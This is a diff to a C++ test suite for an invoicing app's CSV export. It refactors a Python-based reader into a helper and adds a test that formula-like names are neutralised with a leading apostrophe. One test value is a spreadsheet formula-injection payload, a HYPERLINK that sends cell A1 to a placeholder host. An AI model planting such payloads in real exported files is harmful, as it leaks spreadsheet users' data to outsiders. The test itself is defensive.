@@ -64,6 +64,26 @@ class Database : public Bridge {
         0);
     ASSERT_EQ(call("create_invoice", {invoice_payload()})["ok"], true);
   }
+  // The files of an export's answer as Python's csv module reads them, by their first word.
+  json read_exported(const json& answer, const fs::path& target) {
+    const fs::path script = root() / "read.py";
+    qv::testing::write_file(script, R"(import csv, json, sys
+out = {}
+for name in sys.argv[1:]:
+    raw = open(name, 'rb').read()
+    rows = list(csv.reader(open(name, newline='', encoding='utf-8')))
+    out[name.split('/')[-1].split('_')[0]] = {
+        'bom': raw.startswith(b'\xef\xbb\xbf'), 'crlf': raw.count(b'\r\n') == len(rows),
+        'header': rows[0], 'rows': rows[1:]}
+print(json.dumps(out))
+)");
+    std::string command = "/usr/bin/python3 " + script.string();
+    for (const json& name : answer["files"])
+      command += " " + (target / name.get<std::string>()).string();
+    const auto read = qv::testing::run_command(command);
+    EXPECT_EQ(read.status, 0) << read.output;
+    return json::parse(read.output);
+  }
   std::vector<std::string> asides() {
     std::vector<std::string> found;
     for (const auto& entry : fs::directory_iterator(fs::path(db()).parent_path())) {
@@ -93,23 +113,7 @@ TEST_F(Database, ExportWritesEveryInvoiceAsPythonsCsvReadsIt) {
   ASSERT_EQ(answer["files"].size(), 2u);
   EXPECT_EQ(answer["target_dir"], target.string());
 
-  const fs::path script = root() / "read.py";
-  qv::testing::write_file(script, R"(import csv, json, sys
-out = {}
-for name in sys.argv[1:]:
-    raw = open(name, 'rb').read()
-    rows = list(csv.reader(open(name, newline='', encoding='utf-8')))
-    out[name.split('/')[-1].split('_')[0]] = {
-        'bom': raw.startswith(b'\xef\xbb\xbf'), 'crlf': raw.count(b'\r\n') == len(rows),
-        'header': rows[0], 'rows': rows[1:]}
-print(json.dumps(out))
-)");
-  std::string command = "/usr/bin/python3 " + script.string();
-  for (const json& name : answer["files"])
-    command += " " + (target / name.get<std::string>()).string();
-  const auto read = qv::testing::run_command(command);
-  ASSERT_EQ(read.status, 0) << read.output;
-  const json files = json::parse(read.output);
+  const json files = read_exported(answer, target);
   const json& invoices = files["invoices"];
   EXPECT_EQ(invoices["bom"], false);
   EXPECT_EQ(invoices["crlf"], true);
@@ -125,6 +129,36 @@ print(json.dumps(out))
   ASSERT_EQ(customers["rows"].size(), 1u);
   EXPECT_EQ(customers["rows"][0][1], "Hnos. \"Pérez\", S.L.");
   EXPECT_EQ(customers["rows"][0][6], "ES");
+}
+
+TEST_F(Database, ExportedTextCellsNeverRunAsFormulas) {
+  // Each name as the invoice's recipient, a customer and a product; a negative price stays a
+  // number.
+  const std::vector<std::string> names = {"=HYPERLINK(\"http://x.example/\"&A1,\"ok\")",
+                                          "@SUM(1+1)", "+34 Tienda", "-2+3 Bar", "Tienda Uno"};
+  add_issuer();
+  for (std::size_t i = 0; i < names.size(); ++i) {
+    json payload = invoice_payload();
+    payload["recipient"]["name"] = names[i];
+    ASSERT_EQ(call("create_invoice", {payload})["ok"], true);
+    api->storage_service().save_customer({.nif = "", .name = names[i]});
+    api->storage_service().save_product(
+        {.code = "P" + std::to_string(i), .name = names[i], .price = -2.5});
+  }
+  const fs::path target = fs::path(config::get_data_subdir("reports")) / "export";
+  const json answer = call("export_database", {target.string()});
+  ASSERT_EQ(answer["files"].size(), 3u) << answer;
+
+  const json files = read_exported(answer, target);
+  std::multiset<std::string> wanted;
+  for (const std::string& name : names) wanted.insert(name == "Tienda Uno" ? name : "'" + name);
+  for (const auto& [file, column] : {std::pair{"invoices", 7}, {"customers", 1}, {"products", 2}}) {
+    SCOPED_TRACE(file);
+    std::multiset<std::string> cells;
+    for (const json& row : files[file]["rows"]) cells.insert(row[column].get<std::string>());
+    EXPECT_EQ(cells, wanted);
+  }
+  for (const json& row : files["products"]["rows"]) EXPECT_EQ(row[4], "-2.5");
 }
 
 TEST_F(Database, AnEmptyStoreExportsNothingIntoTheReportsFolder) {
